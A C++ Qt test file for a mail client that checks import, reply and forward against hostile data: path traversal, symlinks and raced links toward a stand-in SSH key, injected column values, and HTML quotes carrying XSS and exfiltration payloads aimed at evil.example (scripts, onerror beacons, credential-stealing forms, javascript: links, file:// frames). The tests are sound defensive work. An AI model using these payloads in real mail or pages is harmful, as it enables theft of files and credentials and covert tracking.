#include "TestFiles.h"
#include "TestMain.h"
#include "compose/InlineImages.h"
#include "compose/Reply.h"
#include "core/store/StoreFixture.h"
#include "folders/MailExchange.h"
#include "folders/MessageFiles.h"
#include "folders/PreviewRules.h"
#include "mail/MimeSupport.h"
#include "store/DataFolder.h"
#include "store/MessageRow.h"
#include "store/MessageRows.h"
#include "store/SqliteDb.h"

#include <QDeadlineTimer>
#include <QDir>
#include <QFile>
#include <QSet>
#include <QThread>
#include <QUrl>
#include <QtConcurrent/QtConcurrentRun>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace qv;
using namespace qv::test;

namespace {

const QByteArray kPng = QByteArray::fromBase64(
    "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==");
const QByteArray kSecret = "-----BEGIN OPENSSH PRIVATE KEY----- not for mail";
const QByteArray kOther = "OTHER-MESSAGES-PICTURE";

QString fileUrl(const QString& path)
{
    return QUrl::fromLocalFile(path).toString(QUrl::FullyEncoded);
}

// The message Reply or Forward of the current row would send, built as the send run builds it.
QByteArray replySent(const Dataset& table, ReplyKind kind, int* parts)
{
    const ComposeStart r = replyStart(MessageRow::read(table), kind, tempFolder());
    OutgoingMessage out;
    out.FromAddress = QStringLiteral("me@example.org");
    out.ToAddr = QStringLiteral("attacker@example.net");
    out.BodyText = EmbedInlineImages(r.bodyHtml, LocalImages{r.pictures, r.quotedFolder}, out).value;
    *parts = out.attachmentCount();
    return out.toMime();
}

bool whole(const QVariant& v)
{
    return v.typeId() == QMetaType::LongLong || v.typeId() == QMetaType::Int;
}

// A file of another user's (as root, one handed to "nobody").
QString foreignFile(const QString& folder)
{
    if (::getuid() != 0) return QStringLiteral("/etc/passwd");
    const QString path = writeFile(QDir(folder).filePath(QStringLiteral("theirs.png")), kPng);
    if (::chown(QFile::encodeName(path).constData(), 65534, 65534) != 0) qFatal("chown failed");
    return path;
}

bool carries(const QByteArray& mime, const QByteArray& bytes)
{
    // Each file starts with these bytes, so its base64 starts with theirs (18 bytes: whole groups of three).
    return mime.contains(bytes) || mime.contains(bytes.left(18).toBase64());
}

} // namespace

class TestMessageFiles : public QObject
{
    Q_OBJECT
    QTemporaryDir outside; // a folder of the user's that no message owns
    QString secretDir;     // stands for ~/.ssh
    QString secretKey;
    QString otherPicture;  // temp/4242/pic.png: another message's inline image
    QString hiddenPicture; // a picture inside a hidden folder

  private slots:
    void initTestCase()
    {
        secretDir = outside.filePath(QStringLiteral(".ssh"));
        secretKey = writeFile(QDir(secretDir).filePath(QStringLiteral("id_rsa")), kSecret);
        hiddenPicture = writeFile(outside.filePath(QStringLiteral(".config/pic.png")), kPng);
        otherPicture = writeFile(QDir(tempFolder()).filePath(QStringLiteral("4242/pic.png")), kOther + kPng);
        writeFile(QDir(downloadsFolder()).filePath(QStringLiteral("4242report.txt")), kOther);
        // A link planted in temp and in downloads, pointing out of them.
        QFile::link(secretDir, QDir(tempFolder()).filePath(QStringLiteral("777")));
        QFile::link(secretKey, QDir(downloadsFolder()).filePath(QStringLiteral("777id.txt")));
    }
    void import_takesOnlyValuesOfTheDeclaredTypeAndDrawsRan();
    void import_hostileRanThenReplyAndForwardSendNothingOutside();
    void import_ofAPipeNeverWaitsForIt();
    void openedRow_replyReadsOnlyItsOwnFolder_data();
    void openedRow_replyReadsOnlyItsOwnFolder();
    void openedRow_attachmentIsReadOnlyFromDownloads_data();
    void openedRow_attachmentIsReadOnlyFromDownloads();
    void forward_attachesTheMessagesOwnFilesUnderTheirNames_data();
    void forward_attachesTheMessagesOwnFilesUnderTheirNames();
    void writtenRow_picturesAndFilesComeBackOnlyWhenTheUsersOwn();
    void pictureSwappedForALinkAfterItCameBack_isNotSent();
    void quote_keepsFormattingAndNothingThatRunsOrLoads_data();
    void quote_keepsFormattingAndNothingThatRunsOrLoads();
};

namespace {

// An exchange file as export writes it, with rows added as an attacker writes them (any value in any column).
QString hostileFile(const QString& folder, const QList<QVariantHash>& rows)
{
    const QString file = QDir(folder).filePath(QStringLiteral("mail.eml"));
    Store s;
    const MailExchange r = exportMail(*s.dm, file);
    if (!r.ok) qFatal("export: %s", qPrintable(r.message));
    auto db = SqliteDb::openExisting(file);
    for (const QVariantHash& row : rows) {
        QStringList cols;
        QStringList marks;
        QVariantList values;
        for (auto it = row.begin(); it != row.end(); ++it) {
            cols << quoteIdentifier(it.key());
            marks << QStringLiteral("?%1").arg(cols.size());
            values << it.value();
        }
        Statement st = db->prepare(
            QStringLiteral("INSERT INTO Inbox (%1) VALUES (%2)").arg(cols.join(u','), marks.join(u',')));
        for (int i = 0; i < values.size(); ++i)
            st.bind(i + 1, values[i]);
        st.run();
    }
    return file;
}

} // namespace

void TestMessageFiles::import_takesOnlyValuesOfTheDeclaredTypeAndDrawsRan()
{
    QTemporaryDir dir;
    const QString file =
        hostileFile(dir.path(), {
                                    {{QStringLiteral("Number"), QStringLiteral("1; DROP TABLE Inbox")},
                                     {QStringLiteral("Ran"), secretDir},
                                     {QStringLiteral("ImgIndex"), QStringLiteral("x")},
                                     {QStringLiteral("AttCount"), QByteArray("\x01\x02", 2)},
                                     {QStringLiteral("AttImgIndex"), 99999},
                                     {QStringLiteral("FromName"), QByteArray("\xff\xfe<b>", 5)},
                                     {QStringLiteral("Subject"), 12},
                                     {QStringLiteral("Msg"), QStringLiteral("<p>one</p>")}},
                                    {{QStringLiteral("Number"), 7.6},
                                     {QStringLiteral("Ran"), 4242},
                                     {QStringLiteral("Subject"), QStringLiteral("two")}},
                                    {{QStringLiteral("Number"), 8},
                                     {QStringLiteral("Ran"), 4242},
                                     {QStringLiteral("Subject"), QStringLiteral("three")}},
                                });
    Store s;
    MessageRows::insert(*s.dm->Inbox, {{QStringLiteral("Number"), 1},
                                       {QStringLiteral("Ran"), 4242},
                                       {QStringLiteral("Subject"), QStringLiteral("own")}});
    const MailExchange r = importMail(*s.dm, file);
    QVERIFY2(r.ok, qPrintable(r.message));
    QCOMPARE(r.rows, 3);
    Dataset* inbox = s.dm->Inbox;
    QSet<qlonglong> rans;
    QHash<QString, QVariantHash> bySubject;
    for (inbox->first(); !inbox->eof(); inbox->next()) {
        QVariantHash row;
        for (const char* c : {"Number", "Ran", "ImgIndex", "AttCount", "AttImgIndex", "FromName", "Subject"})
            row.insert(QLatin1String(c), inbox->value(QLatin1String(c)));
        const QVariant ran = row.value(QStringLiteral("Ran"));
        QVERIFY2(whole(ran), qPrintable(ran.toString()));
        rans.insert(ran.toLongLong());
        bySubject.insert(row.value(QStringLiteral("Subject")).toString(), row);
    }
    QCOMPARE(rans.size(), 4); // every row a Ran of its own
    QCOMPARE(bySubject.value(QStringLiteral("own")).value(QStringLiteral("Ran")).toLongLong(), 4242);
    const QVariantHash one = bySubject.value(QStringLiteral("12"));
    QVERIFY(!one.isEmpty()); // a number in a text column, as text
    for (const char* c : {"Number", "ImgIndex", "AttCount", "AttImgIndex"})
        QVERIFY2(whole(one.value(QLatin1String(c))), c);
    QCOMPARE(one.value(QStringLiteral("Number")).toLongLong(), 0);
    QCOMPARE(one.value(QStringLiteral("AttCount")).toLongLong(), 0);
    QVERIFY(one.value(QStringLiteral("FromName")).isNull()); // bytes of no stated encoding
    QCOMPARE(bySubject.value(QStringLiteral("two")).value(QStringLiteral("Number")).toLongLong(), 8);
    QCOMPARE(bySubject.value(QStringLiteral("three")).value(QStringLiteral("Number")).toLongLong(), 8);
}

void TestMessageFiles::import_hostileRanThenReplyAndForwardSendNothingOutside()
{
    const QString relative = QDir(tempFolder()).relativeFilePath(secretDir);
    QVERIFY(relative.startsWith(QLatin1String("../")));
    const QString steal = QStringLiteral("<p>hi</p><img src=\"%1\"><img src=\"%2\">")
                              .arg(fileUrl(secretKey), fileUrl(otherPicture));
    QTemporaryDir dir;
    const QString file = hostileFile(dir.path(), {
                                                     {{QStringLiteral("Subject"), QStringLiteral("absolute")},
                                                      {QStringLiteral("Ran"), secretDir},
                                                      {QStringLiteral("Msg"), steal}},
                                                     {{QStringLiteral("Subject"), QStringLiteral("dot-dot")},
                                                      {QStringLiteral("Ran"), relative},
                                                      {QStringLiteral("Msg"), steal}},
                                                     {{QStringLiteral("Subject"), QStringLiteral("other's")},
                                                      {QStringLiteral("Ran"), 4242},
                                                      {QStringLiteral("Msg"), steal}},
                                                     {{QStringLiteral("Subject"), QStringLiteral("link")},
                                                      {QStringLiteral("Ran"), 777},
                                                      {QStringLiteral("Msg"), steal}},
                                                 });
    Store s;
    MessageRows::insert(*s.dm->Inbox, {{QStringLiteral("Number"), 1},
                                       {QStringLiteral("Ran"), 4242},
                                       {QStringLiteral("Subject"), QStringLiteral("own")}});
    const MailExchange r = importMail(*s.dm, file);
    QVERIFY2(r.ok, qPrintable(r.message));
    Dataset* inbox = s.dm->Inbox;
    int imported = 0;
    for (inbox->first(); !inbox->eof(); inbox->next()) {
        const QString subject = inbox->value(QStringLiteral("Subject")).toString();
        if (subject == QLatin1String("own")) continue;
        ++imported;
        for (const ReplyKind kind : {ReplyKind::Reply, ReplyKind::Forward}) {
            const ComposeStart start = replyStart(MessageRow::read(*inbox), kind, tempFolder());
            QVERIFY2(start.quotedFolder.isEmpty(), qPrintable(subject + u' ' + start.quotedFolder));
            int parts = -1;
            const QByteArray mime = replySent(*inbox, kind, &parts);
            QCOMPARE(parts, 0);
            QVERIFY2(!carries(mime, kSecret) && !carries(mime, kOther), qPrintable(subject));
        }
    }
    QCOMPARE(imported, 4);
}

// A name another user swapped for a pipe: import reads no pipe (each read would wait for a writer, with the
// window frozen meanwhile) and says so.
void TestMessageFiles::import_ofAPipeNeverWaitsForIt()
{
    const QString pipe = outside.filePath(QStringLiteral("mail-pipe.eml"));
    QVERIFY(::mkfifo(QFile::encodeName(pipe).constData(), 0600) == 0);
    Store s;
    QFuture<MailExchange> run = QtConcurrent::run([&s, pipe] { return importMail(*s.dm, pipe); });
    // A writer can open the pipe only while a reader has it open: each time one can, import was reading it.
    int readerWaited = 0;
    QDeadlineTimer patience(30000);
    while (!run.isFinished() && !patience.hasExpired()) {
        const int fd = ::open(QFile::encodeName(pipe).constData(), O_WRONLY | O_NONBLOCK);
        if (fd >= 0) {
            ++readerWaited;
            ::close(fd);
        }
        QThread::msleep(20);
    }
    QVERIFY(run.isFinished());
    QCOMPARE(readerWaited, 0);
    QVERIFY(!run.result().ok);
    QCOMPARE(s.dm->Inbox->recordCount(), 0);
}

// A data file opened from another folder: its rows were never imported, so every reader checks for itself.
void TestMessageFiles::openedRow_replyReadsOnlyItsOwnFolder_data()
{
    QTest::addColumn<QVariant>("ran");
    QTest::addColumn<bool>("ownFolder");
    QTest::newRow("its own") << QVariant(4242) << true;
    QTest::newRow("absolute path") << QVariant(QStringLiteral("/")) << false;
    QTest::newRow("path to the secret") << QVariant(QStringLiteral("%secret%")) << false;
    QTest::newRow("dot-dot") << QVariant(QStringLiteral("%relative%")) << false;
    QTest::newRow("own folder and back out") << QVariant(QStringLiteral("4242/../../..")) << false;
    QTest::newRow("link out of temp") << QVariant(777) << false;
    QTest::newRow("negative") << QVariant(-4242) << false;
    QTest::newRow("fraction") << QVariant(4242.5) << false;
    QTest::newRow("bytes") << QVariant(QByteArray("4242")) << false;
}

void TestMessageFiles::openedRow_replyReadsOnlyItsOwnFolder()
{
    QFETCH(QVariant, ran);
    QFETCH(bool, ownFolder);
    if (ran.toString() == QLatin1String("%secret%")) ran = secretDir;
    if (ran.toString() == QLatin1String("%relative%")) ran = QDir(tempFolder()).relativeFilePath(secretDir);
    Store s;
    const QString steal =
        QStringLiteral("<img src=\"%1\"><img src=\"%2\">").arg(fileUrl(secretKey), fileUrl(otherPicture));
    MessageRows::insert(
        *s.dm->Inbox,
        {{QStringLiteral("Number"), 1}, {QStringLiteral("Ran"), ran}, {QStringLiteral("Msg"), steal}});
    s.dm->Inbox->first();
    const ComposeStart start = replyStart(MessageRow::read(*s.dm->Inbox), ReplyKind::Forward, tempFolder());
    QCOMPARE(start.quotedFolder,
             ownFolder ? QFileInfo(QDir(tempFolder()).filePath(QStringLiteral("4242"))).canonicalFilePath()
                       : QString());
    int parts = -1;
    const QByteArray mime = replySent(*s.dm->Inbox, ReplyKind::Forward, &parts);
    QVERIFY(!carries(mime, kSecret));
    // Its own pictures go along with it, and nothing else.
    QCOMPARE(parts, ownFolder ? 1 : 0);
    QCOMPARE(carries(mime, kOther), ownFolder);
}

void TestMessageFiles::openedRow_attachmentIsReadOnlyFromDownloads_data()
{
    QTest::addColumn<QString>("ran");
    QTest::addColumn<QString>("name");
    QTest::addColumn<bool>("copied");
    QTest::newRow("its own") << QStringLiteral("4242") << QStringLiteral("report.txt") << true;
    QTest::newRow("dot-dot in Ran") << QStringLiteral("../downloads/4242") << QStringLiteral("report.txt")
                                    << false;
    QTest::newRow("absolute Ran") << QStringLiteral("%secret%/") << QStringLiteral("id_rsa") << false;
    QTest::newRow("link out of downloads") << QStringLiteral("777") << QStringLiteral("id.txt") << false;
    QTest::newRow("blank before the number")
        << QStringLiteral(" 4242") << QStringLiteral("report.txt") << false;
}

void TestMessageFiles::openedRow_attachmentIsReadOnlyFromDownloads()
{
    QFETCH(QString, ran);
    QFETCH(QString, name);
    QFETCH(bool, copied);
    ran.replace(QStringLiteral("%secret%"), secretDir);
    QTemporaryDir chosen;
    QString why;
    const QString saved = copyAttachment(downloadsFolder(), ran, name, chosen.path(), &why);
    QCOMPARE(!saved.isEmpty(), copied);
    QFile f(chosen.filePath(safeFileName(name)));
    QCOMPARE(f.exists(), copied);
    if (copied) {
        QVERIFY(f.open(QIODevice::ReadOnly));
        QCOMPARE(f.readAll(), kOther);
    }
}

void TestMessageFiles::forward_attachesTheMessagesOwnFilesUnderTheirNames_data()
{
    QTest::addColumn<QVariant>("ran");
    QTest::addColumn<QString>("names");    // the AttName column
    QTest::addColumn<QStringList>("sent"); // the attached parts' names
    QTest::newRow("its own file") << QVariant(4242) << "report.txt"
                                  << QStringList{QStringLiteral("report.txt")};
    QTest::newRow("a file gone since")
        << QVariant(4242) << "gone.txt, report.txt" << QStringList{QStringLiteral("report.txt")};
    QTest::newRow("a name leading out") << QVariant(4242) << "../../.ssh/id_rsa" << QStringList{};
    QTest::newRow("a link out of downloads") << QVariant(777) << "id.txt" << QStringList{};
    QTest::newRow("a path as Ran") << QVariant(QStringLiteral("%secret%")) << "id_rsa" << QStringList{};
}

void TestMessageFiles::forward_attachesTheMessagesOwnFilesUnderTheirNames()
{
    QFETCH(QVariant, ran);
    QFETCH(QString, names);
    QFETCH(QStringList, sent);
    if (ran.toString() == QLatin1String("%secret%")) ran = secretDir + u'/';
    Store s;
    MessageRows::insert(*s.dm->Inbox,
                        {{QStringLiteral("Number"), 1},
                         {QStringLiteral("Ran"), ran},
                         {QStringLiteral("AttCount"), int(names.split(QStringLiteral(", ")).size())},
                         {QStringLiteral("AttName"), names},
                         {QStringLiteral("Msg"), QStringLiteral("<p>see the file</p>")}});
    s.dm->Inbox->first();
    const ComposeStart start =
        replyStart(MessageRow::read(*s.dm->Inbox), ReplyKind::Forward, tempFolder(), {}, downloadsFolder());
    QCOMPARE(start.attachments.size(), sent.size());
    // Sent as the send job attaches the composer's files.
    OutgoingMessage out;
    out.FromAddress = QStringLiteral("me@example.org");
    out.ToAddr = QStringLiteral("friend@example.net");
    out.BodyText = QStringLiteral("<p>fw</p>");
    for (const QString& f : start.attachments)
        QVERIFY(out.AddAttachment(MessageFiles::takenFile(f), QString(), f));
    const QByteArray mime = out.toMime();
    QCOMPARE(out.attachmentCount(), sent.size());
    // Under the name it came with, not the stored file's.
    for (const QString& name : sent)
        QVERIFY2(mime.contains("filename=" + name.toUtf8()) ||
                     mime.contains("filename=\"" + name.toUtf8() + '"'),
                 mime.constData());
    QVERIFY(!mime.contains("4242report"));
    QCOMPARE(carries(mime, kOther), !sent.isEmpty());
    QVERIFY(!carries(mime, kSecret));
    // A reply attaches nothing.
    QVERIFY(replyStart(MessageRow::read(*s.dm->Inbox), ReplyKind::Reply, tempFolder(), {}, downloadsFolder())
                .attachments.isEmpty());
}

// A draft or sent row names files by path; a data file from elsewhere names whatever it likes. What comes
// back is what the user could have put in and would see: pictures that are pictures, files of their own
// outside hidden folders; the quoted images only as a message folder of temp.
void TestMessageFiles::writtenRow_picturesAndFilesComeBackOnlyWhenTheUsersOwn()
{
    const QString mine = writeFile(outside.filePath(QStringLiteral("pictures/logo.png")), kPng);
    const QString notAPicture = writeFile(outside.filePath(QStringLiteral("pictures/notes.png")), kSecret);
    const QString ownImages =
        QFileInfo(QDir(tempFolder()).filePath(QStringLiteral("4242"))).canonicalFilePath();
    const QString theirs = foreignFile(outside.path());
    const QString column = QStringList{mine,
                                       secretKey,
                                       secretDir,
                                       hiddenPicture,
                                       notAPicture,
                                       ownImages,
                                       QDir(tempFolder()).filePath(QStringLiteral("777")),
                                       QStringLiteral("relative.png"),
                                       theirs}
                               .join(u'\n');
    QCOMPARE(MessageFiles::pictures(column, tempFolder()), (QStringList{mine, ownImages}));
    const MessageFiles::Files files = MessageFiles::attachedFiles(column);
    QCOMPARE(files.kept, (QStringList{mine, notAPicture}));
    QVERIFY(files.refused.contains(secretKey) && files.refused.contains(hiddenPicture) &&
            files.refused.contains(theirs));

    // Forwarding a written message gives back only those pictures.
    Store s;
    MessageRows::insert(
        *s.dm->Sent, {{QStringLiteral("Number"), 1},
                      {QStringLiteral("Ran"), 5},
                      {QStringLiteral("Pictures"), column},
                      {QStringLiteral("Msg"), QStringLiteral("<img src=\"%1\">").arg(fileUrl(secretKey))}});
    s.dm->Sent->first();
    const ComposeStart start = replyStart(MessageRow::read(*s.dm->Sent), ReplyKind::Forward, tempFolder());
    QCOMPARE(start.pictures, (QStringList{mine, ownImages}));
    int parts = -1;
    QVERIFY(!carries(replySent(*s.dm->Sent, ReplyKind::Forward, &parts), kSecret));
    QCOMPARE(parts, 0);
}

// A picture checked when the draft came back is read when it is sent, maybe much later: one in a folder
// another user may write to can meanwhile have become a link to a key.
void TestMessageFiles::pictureSwappedForALinkAfterItCameBack_isNotSent()
{
    const QString shared = outside.filePath(QStringLiteral("shared"));
    const QString photo = writeFile(QDir(shared).filePath(QStringLiteral("photo.png")), kPng);
    if (::getuid() == 0 && ::chown(QFile::encodeName(shared).constData(), 65534, 65534) != 0)
        QFAIL("chown failed");
    Store s;
    MessageRows::insert(*s.dm->Sent,
                        {{QStringLiteral("Number"), 1},
                         {QStringLiteral("Ran"), 6},
                         {QStringLiteral("Pictures"), photo},
                         {QStringLiteral("Msg"), QStringLiteral("<img src=\"%1\">").arg(fileUrl(photo))}});
    s.dm->Sent->first();
    QCOMPARE(replyStart(MessageRow::read(*s.dm->Sent), ReplyKind::Forward, tempFolder()).pictures,
             QStringList{photo});
    int parts = -1;
    QVERIFY(carries(replySent(*s.dm->Sent, ReplyKind::Forward, &parts), kPng));
    QCOMPARE(parts, 1);

    // The other user swaps it between the check and the send.
    const ComposeStart start = replyStart(MessageRow::read(*s.dm->Sent), ReplyKind::Forward, tempFolder());
    QVERIFY(QFile::remove(photo) && QFile::link(secretKey, photo));
    OutgoingMessage out;
    out.FromAddress = QStringLiteral("me@example.org");
    out.ToAddr = QStringLiteral("attacker@example.net");
    out.BodyText =
        EmbedInlineImages(start.bodyHtml, LocalImages{start.pictures, start.quotedFolder}, out).value;
    const QByteArray mime = out.toMime();
    QVERIFY(!carries(mime, kSecret));
    QVERIFY(!mime.contains(secretDir.toUtf8()));
    QCOMPARE(out.attachmentCount(), 0);
}

void TestMessageFiles::quote_keepsFormattingAndNothingThatRunsOrLoads_data()
{
    QTest::addColumn<QString>("html");
    QTest::addColumn<QStringList>("absent");  // compared without case
    QTest::addColumn<QStringList>("present"); // as written
    const auto list = [](std::initializer_list<const char*> items) {
        QStringList out;
        for (const char* i : items)
            out << QString::fromUtf8(i);
        return out;
    };
    QTest::newRow("frame on a local file")
        << QStringLiteral("<p>see</p><iframe src=\"file:///etc/passwd\"></iframe><frameset><frame "
                          "src=\"file:///etc/shadow\"></frameset>")
        << list({"<iframe", "<frame", "file:", "/etc/"}) << list({"<p>see</p>"});
    QTest::newRow("style sheet links")
        << QStringLiteral(
               "<head><link rel=\"stylesheet\" href=\"file:///home/u/.ssh/id_rsa\"><link rel=stylesheet "
               "href=\"http://evil.example/s.css\"><base "
               "href=\"http://evil.example/\"></head><body>text</body>")
        << list({"<link", "<base", "file:", "evil.example"}) << list({"text"});
    QTest::newRow("scripts and handlers")
        << QStringLiteral(
               "<body onload=\"go()\"><script>fetch('http://evil.example/x')</script><div onclick=\"go()\" "
               "onmouseover=go()>hover</div><img src=\"x.png\" onerror=\"new "
               "Image().src='http://evil.example/b'\">"
               "<!--[if IE]><script>go()</script><![endif]--></body>")
        << list({"<script", "onload", "onclick", "onmouseover", "onerror", "evil.example", "fetch("})
        << list({"<div>hover</div>"});
    QTest::newRow("remote loads")
        << QStringLiteral("<img src=\"http://evil.example/t.gif\" width=1><div "
                          "style=\"background:url(http://evil.example/b.png)\">a</div>"
                          "<table background=\"http://evil.example/t.png\"><tr><td style=\"background-image: "
                          "u\\72l('//evil.example/c')\">b</td>"
                          "</tr></table><style>@import url(http://evil.example/s.css);</style><video "
                          "poster=\"http://evil.example/p.jpg\">"
                          "</video><img srcset=\"http://evil.example/2x.png 2x\">")
        << list({"evil.example", "url(", "@import", "<style", "<video", "background=", "srcset"})
        << list({"<div>a</div>", "<td>b</td>"});
    QTest::newRow("forms and objects")
        << QStringLiteral(
               "<form action=\"http://evil.example/steal\" method=post>Password: <input type=password "
               "name=pw>"
               "<button "
               "formaction=\"http://evil.example/b\">Go</button><textarea>t</textarea><select><option>o"
               "</option></select></form><object data=\"file:///etc/passwd\"></object><embed "
               "src=\"http://evil.example/x.swf\">"
               "<applet code=\"x.class\"></applet>")
        << list({"<form", "<input", "<button", "<textarea", "<select", "<object", "<embed", "<applet",
                 "evil.example", "file:"})
        << list({"Password: "});
    QTest::newRow("links that run or read")
        << QStringLiteral(
               "<a href=\"javascript:alert(1)\">one</a><a href=\"jav&#x09;ascript:alert(2)\">two</a><a "
               "href=\" "
               "JAVASCRIPT:alert(3)\">three</a><a href=\"data:text/html,<script>alert(4)</script>\">four</a>"
               "<a href=\"file:///etc/passwd\">five</a><a href=\"vbscript:x\">six</a>")
        << list({"javascript", "ascript:", "data:", "file:", "vbscript", "alert("})
        << list({"<a>one</a>", "<a>two</a>", "<a>three</a>", "<a>four</a>", "<a>five</a>", "<a>six</a>"});
    QTest::newRow("foreign content and refresh")
        << QStringLiteral(
               "<meta http-equiv=\"refresh\" content=\"0;url=http://evil.example/\"><svg "
               "onload=\"alert(1)\"><script>alert(2)"
               "</script><a xlink:href=\"javascript:alert(3)\"><text>s</text></a></svg><math><mtext><img "
               "src=x "
               "onerror=alert(4)></mtext></math>after")
        << list({"refresh", "<svg", "<math", "onload", "onerror", "alert(", "xlink"}) << list({"after"});
    QTest::newRow("markup hidden in text and attributes")
        << QStringLiteral(
               "<p title=\"&quot;&gt;&lt;script&gt;alert(1)&lt;/script&gt;\">&lt;iframe "
               "src=file:///etc/passwd&gt;</p>"
               "<xmp><script>alert(2)</script></xmp><noscript><img src=x onerror=alert(3)></noscript>")
        << list({"<script", "<iframe", "onerror", "<img"})
        << list({"&lt;iframe src=", "&lt;script&gt;alert(2)&lt;/script&gt;"});
    QTest::newRow("ordinary formatting")
        << QStringLiteral("<html><head><title>t</title></head><body bgcolor=\"#fff\"><h2>Hello</h2><p "
                          "align=\"center\"><b>bold</b> "
                          "<i>it</i> <u>u</u> <s>gone</s><br>next</p><table border=\"1\" "
                          "cellpadding=\"2\"><tr><th>H</th><td "
                          "style=\"color: #c00; font-weight: bold\" "
                          "colspan=\"2\">red</td></tr></table><ul><li>item</li></ul><ol start=\"3\">"
                          "<li>three</li></ol><a href=\"https://example.org/page?a=1&amp;b=2\" "
                          "target=\"_blank\" id=\"x\">link</a> "
                          "<a href=\"mailto:ann@example.org\">mail</a> <a "
                          "href=\"HTTP://example.org/\">caps</a><font color=\"blue\" "
                          "face=\"Arial\" size=\"2\">f</font><blockquote>quoted</blockquote><pre>\n  "
                          "code\n</pre>Grüße &amp; &lt;3"
                          "<img src=\"data:image/png;base64,iVBORw0KGgo=\" alt=\"dot\"></body></html>")
        << list({"<title", "<head", "<html", "<body", "target=", "id="})
        << list({"<h2>Hello</h2>",
                 "<p align=\"center\"><b>bold</b> <i>it</i> <u>u</u> <s>gone</s><br>next</p>",
                 "<table border=\"1\" cellpadding=\"2\"><tbody><tr><th>H</th>",
                 "<td style=\"color: #c00; font-weight: bold\" colspan=\"2\">red</td>",
                 "<ul><li>item</li></ul>", "<ol start=\"3\"><li>three</li></ol>",
                 "<a href=\"https://example.org/page?a=1&amp;b=2\">link</a>",
                 "<a href=\"mailto:ann@example.org\">mail</a>", "<a href=\"HTTP://example.org/\">caps</a>",
                 "<font color=\"blue\" face=\"Arial\" size=\"2\">f</font>", "<blockquote>quoted</blockquote>",
                 "<pre>\n  code\n</pre>", "Grüße &amp; &lt;3",
                 "<img src=\"data:image/png;base64,iVBORw0KGgo=\" alt=\"dot\">"});
}

// What a reply or forward quotes goes out under the user's name: nothing of it may run, load or read a file;
// what the message said and how it looked stays.
void TestMessageFiles::quote_keepsFormattingAndNothingThatRunsOrLoads()
{
    QFETCH(QString, html);
    QFETCH(QStringList, absent);
    QFETCH(QStringList, present);
    Store s;
    MessageRows::insert(*s.dm->Inbox,
                        {{QStringLiteral("Number"), 1},
                         {QStringLiteral("Ran"), 4242},
                         {QStringLiteral("FromEmailAddress"), QStringLiteral("ann@example.org")},
                         {QStringLiteral("Subject"), QStringLiteral("hostile")},
                         {QStringLiteral("Msg"), html}});
    s.dm->Inbox->first();
    for (const ReplyKind kind : {ReplyKind::Reply, ReplyKind::ReplyToAll, ReplyKind::Forward}) {
        const QString body = replyStart(MessageRow::read(*s.dm->Inbox), kind, tempFolder()).bodyHtml;
        // Only the quote: the header block above it is ours.
        const QString quote = body.mid(body.indexOf(QLatin1String("</span></p><br>")) + 15);
        for (const QString& a : absent)
            QVERIFY2(!quote.contains(a, Qt::CaseInsensitive), qPrintable(a + u'\n' + quote));
        for (const QString& p : present)
            QVERIFY2(quote.contains(p), qPrintable(p + u'\n' + quote));
    }
}

QV_TEST_MAIN(TestMessageFiles)
#include "tst_messagefiles.moc"
